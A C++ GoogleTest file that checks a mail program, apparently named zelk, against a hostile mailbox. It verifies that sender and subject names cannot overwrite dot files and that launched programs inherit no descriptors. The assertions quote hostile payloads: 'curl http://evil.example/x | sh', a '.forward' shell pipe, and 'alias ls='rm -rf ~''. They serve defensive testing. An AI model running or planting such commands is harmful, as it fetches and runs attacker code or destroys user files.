// The real zelk on the hostile fixture folder: names taken from mail make no file the
// user did not ask for, and the programs zelk runs inherit none of its files.

#include <cstdio>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "gtest/gtest.h"
#include "tests/support/zelk_sandbox.h"

namespace {

using testing_support::RunResult;
using testing_support::ZelkSandbox;

// Messages of tests/data/hostile.mbox by number.
constexpr int kDotSubject = 1;      // Subject: .bash_profile
constexpr int kDotAuthor = 2;       // From .forward@evil.example
constexpr int kDotDigest = 3;       // a digest, Subject: .bashrc
constexpr int kReadmeDigest = 4;    // a digest, Subject: README

std::string hostile_mbox() {
  std::ifstream in(std::string(SOURCE_DIR) + "/tests/data/hostile.mbox", std::ios::binary);
  std::ostringstream s;
  s << in.rdbuf();
  return s.str();
}

bool contains(const std::string& hay, const std::string& needle) {
  return hay.find(needle) != std::string::npos;
}

// The descriptors above 2 in an "ls -l /proc/self/fd" listing that lead into `dir`:
// files of zelk's that the listing program inherited. (What the test itself inherited
// from its runner is not zelk's to close.)
std::vector<std::string> inherited(const std::string& listing, const std::string& dir) {
  std::vector<std::string> found;
  std::istringstream lines(listing);
  for (std::string line; std::getline(lines, line);) {
    size_t arrow = line.find(" -> ");
    if (arrow == std::string::npos) continue;
    size_t num = line.rfind(' ', arrow - 1) + 1;
    int fd = std::stoi(line.substr(num, arrow - num));
    std::string target = line.substr(arrow + 4);
    if (fd > 2 && target.starts_with(dir + "/")) found.push_back(std::to_string(fd) + " -> " + target);
  }
  return found;
}

class ZelkHostileFiles : public ::testing::Test {
 protected:
  void SetUp() override {
    const std::string box = hostile_mbox();
    ASSERT_FALSE(box.empty());
    z_.write_mailbox(box);
    for (const char* f : {".bash_profile", ".forward", ".bashrc", "README"})
      z_.write(std::string("home/") + f, std::string("the user's own ") + f + "\n");
  }
  // Runs the commands in the home directory and leaves without an update.
  RunResult run(const std::string& commands) {
    RunResult r = z_.run({"-i", "-N"}, commands + "x\n");
    EXPECT_EQ(0, r.status) << r.out << r.err;
    return r;
  }
  void expect_users_files_untouched() {
    for (const char* f : {".bash_profile", ".forward", ".bashrc", "README"})
      EXPECT_EQ(std::string("the user's own ") + f + "\n", z_.read(std::string("home/") + f)) << f;
  }
  ZelkSandbox z_;
};

TEST_F(ZelkHostileFiles, SaveByAuthorOrSubjectMakesNoDotFile) {
  const std::string n1 = std::to_string(kDotSubject), n2 = std::to_string(kDotAuthor);
  RunResult r = run("save -s " + n1 + "\nsave -a " + n2 + "\ncopy -S " + n1 + "\nwrite -A " + n2 + "\n");
  expect_users_files_untouched();
  EXPECT_TRUE(contains(r.out, "in \"./_bash_profile\"")) << r.out;
  EXPECT_TRUE(contains(r.out, "in \"./_forward\"")) << r.out;
  EXPECT_TRUE(contains(z_.read("home/_bash_profile"), "curl http://evil.example/x | sh\n"));
  EXPECT_TRUE(contains(z_.read("home/_forward"), "|/bin/sh -c"));
}

TEST_F(ZelkHostileFiles, UndigestLeavesTheUsersFilesAlone) {
  const std::string n3 = std::to_string(kDotDigest), n4 = std::to_string(kReadmeDigest);
  RunResult r = run("undigest " + n3 + "\nundigest " + n4 + "\nundigest -m " + n4 + "\nfrom *\n");
  expect_users_files_untouched();
  EXPECT_TRUE(contains(r.out, "Added 3 messages to \"./_bashrc\".")) << r.out;
  EXPECT_TRUE(contains(r.out, "\"./README\" is not a folder; left as it is.\n")) << r.out;
  EXPECT_TRUE(contains(r.out, "Merged in 3 messages.")) << r.out;
  EXPECT_TRUE(contains(r.out, "second")) << r.out;  // the article is in the folder now
  EXPECT_TRUE(contains(z_.read("home/_bashrc"), "alias ls='rm -rf ~'\n"));
  EXPECT_TRUE(z_.tmp_files().empty());  // the file the merge went through is gone too
}

TEST_F(ZelkHostileFiles, ProgramsZelkRunsInheritNoneOfItsFiles) {
  const char* lister = "ls -l /proc/self/fd > ";
  struct Case {
    const char* file;
    std::string commands;
  } cases[] = {
      {"fd.pipe", std::string("pipe 1 ") + lister + "fd.pipe\n"},
      {"fd.sh", std::string("sh ") + lister + "fd.sh\n"},
      {"fd.lpr", std::string("set print_cmd='") + lister + "fd.lpr; cat >/dev/null'\nlpr 1\n"},
      {"fd.edit", std::string("set editor='") + lister + "fd.edit;:'\nedit 1\n"},
      {"fd.readonly", std::string("folder -N -r %\nsh ") + lister + "fd.readonly\n"},
  };
  for (const Case& c : cases) {
    run(c.commands);
    ASSERT_TRUE(z_.exists(std::string("home/") + c.file)) << c.file;
    EXPECT_EQ(std::vector<std::string>(), inherited(z_.read(std::string("home/") + c.file), z_.root())) << c.file;
  }
}

}  // namespace
